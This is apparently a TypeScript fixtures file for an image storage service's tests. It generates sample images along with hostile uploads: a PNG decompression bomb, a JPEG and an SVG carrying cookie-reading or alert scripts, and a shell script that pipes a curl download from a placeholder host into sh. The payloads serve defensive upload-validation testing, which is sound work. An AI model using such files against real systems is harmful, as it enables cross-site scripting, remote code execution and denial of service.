// Images and attack files for the storage tests, made on the fly (small, and exact where a test
// needs an exact size).
import { crc32, deflateSync } from 'node:zlib';
import sharp from 'sharp';

const solid = (width: number, height: number) =>
  sharp({ create: { width, height, channels: 3, background: { r: 190, g: 18, b: 60 } } });

export const jpeg = (width = 64, height = 48) => solid(width, height).jpeg().toBuffer();
export const png = (width = 64, height = 48) => solid(width, height).png().toBuffer();
export const webp = (width = 64, height = 48) => solid(width, height).webp().toBuffer();

/** A phone photo: 64×48 pixels stored sideways (orientation 6) with GPS coordinates. */
export const jpegWithGps = () =>
  solid(64, 48)
    .jpeg()
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD3: {
        GPSLatitudeRef: 'N',
        GPSLatitude: '47/1 29/1 53/1',
        GPSLongitudeRef: 'E',
        GPSLongitude: '19/1 2/1 25/1',
      },
    })
    .toBuffer();

/** Whether EXIF data holds a GPS block (its IFD pointer tag 0x8825, in either byte order). */
export const hasGpsTag = (exif: Buffer | undefined) =>
  !!exif && (exif.includes(Buffer.from([0x88, 0x25])) || exif.includes(Buffer.from([0x25, 0x88])));

function chunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}

const PNG_SIGNATURE = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);

/** An 8-bit greyscale PNG of these dimensions around this already compressed pixel data. */
function greyscalePng(width: number, height: number, pixels: Buffer): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 8; // bit depth
  header[9] = 0; // greyscale
  return Buffer.concat([
    PNG_SIGNATURE,
    chunk('IHDR', header),
    chunk('IDAT', pixels),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

/** A PNG of a few hundred bytes that declares 100,000 × 100,000 pixels. */
export const decompressionBomb = () =>
  greyscalePng(100_000, 100_000, deflateSync(Buffer.alloc(1_000_000)));

/** A valid PNG grown to exactly `size` bytes by a private ancillary chunk that decoders skip. */
export async function pngOfSize(size: number): Promise<Buffer> {
  const image = await png(8, 8);
  const iend = image.length - 12;
  const padding = size - image.length - 12;
  if (padding < 0) throw new Error('size too small');
  const out = Buffer.concat([
    image.subarray(0, iend),
    chunk('prVt', Buffer.alloc(padding)),
    image.subarray(iend),
  ]);
  if (out.length !== size) throw new Error('size mismatch');
  return out;
}

/** A ZIP archive holding one stored file. */
export function zipWith(name: string, content: string): Buffer {
  const file = Buffer.from(name);
  const data = Buffer.from(content);
  const crc = crc32(data);
  const local = Buffer.alloc(30);
  local.writeUInt32LE(0x04034b50, 0);
  local.writeUInt16LE(20, 4);
  local.writeUInt32LE(crc, 14);
  local.writeUInt32LE(data.length, 18);
  local.writeUInt32LE(data.length, 22);
  local.writeUInt16LE(file.length, 26);
  const central = Buffer.alloc(46);
  central.writeUInt32LE(0x02014b50, 0);
  central.writeUInt16LE(20, 4);
  central.writeUInt16LE(20, 6);
  central.writeUInt32LE(crc, 16);
  central.writeUInt32LE(data.length, 20);
  central.writeUInt32LE(data.length, 24);
  central.writeUInt16LE(file.length, 28);
  const localSize = local.length + file.length + data.length;
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(1, 8);
  end.writeUInt16LE(1, 10);
  end.writeUInt32LE(central.length + file.length, 12);
  end.writeUInt32LE(localSize, 16);
  return Buffer.concat([local, file, data, central, file, end]);
}

/** A JPEG with a comment segment holding a page with a script. */
export const jpegWithHtmlComment = () =>
  jpegWithComment('<html><body><script>alert(document.cookie)</script></body></html>');

export const SVG_WITH_SCRIPT = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>',
);
export const SHELL_SCRIPT = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');

/** A greyscale PNG, one row whose pixel values are these bytes, stored without compression. */
export const pngOfRow = (row: Buffer) =>
  greyscalePng(row.length, 1, deflateSync(Buffer.concat([Buffer.from([0]), row]), { level: 0 }));

/** A PNG with a text chunk holding `text` before its end. */
export async function pngWithText(text: string): Promise<Buffer> {
  const image = await png(8, 8);
  const iend = image.length - 12;
  const data = Buffer.from(`Comment\0${text}`, 'latin1');
  return Buffer.concat([image.subarray(0, iend), chunk('tEXt', data), image.subarray(iend)]);
}

/** A JPEG whose comment segment holds `text`. */
export async function jpegWithComment(text: string): Promise<Buffer> {
  const image = await jpeg();
  const body = Buffer.from(text, 'latin1');
  const length = Buffer.alloc(2);
  length.writeUInt16BE(body.length + 2);
  return Buffer.concat([
    image.subarray(0, 2),
    Buffer.from([0xff, 0xfe]),
    length,
    body,
    image.subarray(2),
  ]);
}

/** A JPEG with `text` written over the middle of its entropy-coded scan data. */
export async function jpegWithScanBytes(text: string): Promise<Buffer> {
  const image = Buffer.from(await grainy().jpeg().toBuffer());
  const sos = image.indexOf(Buffer.from([0xff, 0xda]));
  const scanStart = sos + 2 + image.readUInt16BE(sos + 2);
  const scanEnd = image.lastIndexOf(Buffer.from([0xff, 0xd9]));
  // Not just after a 0xFF, whose stuffed zero it would overwrite and so make a marker.
  let at = Math.floor((scanStart + scanEnd) / 2);
  while (image[at - 1] === 0xff) at += 1;
  image.write(text, at, 'latin1');
  return image;
}

/** A lossy WebP with `text` written over the middle of its image data. */
export async function webpWithBitstreamBytes(text: string): Promise<Buffer> {
  const image = Buffer.from(await grainy().webp().toBuffer());
  if (image.toString('latin1', 12, 16) !== 'VP8 ') throw new Error('expected a simple lossy WebP');
  const end = 20 + image.readUInt32LE(16);
  image.write(text, Math.floor((20 + end) / 2), 'latin1');
  return image;
}

/** A WebP followed by a metadata chunk holding `text`, the container's length counting it. */
export async function webpWithChunk(type: string, text: string): Promise<Buffer> {
  const image = await webp();
  const body = Buffer.from(text, 'latin1');
  const head = Buffer.alloc(8);
  head.write(type, 0, 'latin1');
  head.writeUInt32LE(body.length, 4);
  const pad = Buffer.alloc(body.length % 2);
  const out = Buffer.concat([image, head, body, pad]);
  out.writeUInt32LE(out.length - 8, 4);
  return out;
}

/** Grain everywhere, as a camera's picture has: its compressed data is as good as random. */
export const grainy = (width = 64, height = 48) =>
  sharp({
    create: {
      width,
      height,
      channels: 3,
      background: { r: 180, g: 120, b: 100 },
      noise: { type: 'gaussian', mean: 128, sigma: 18 },
    },
  });
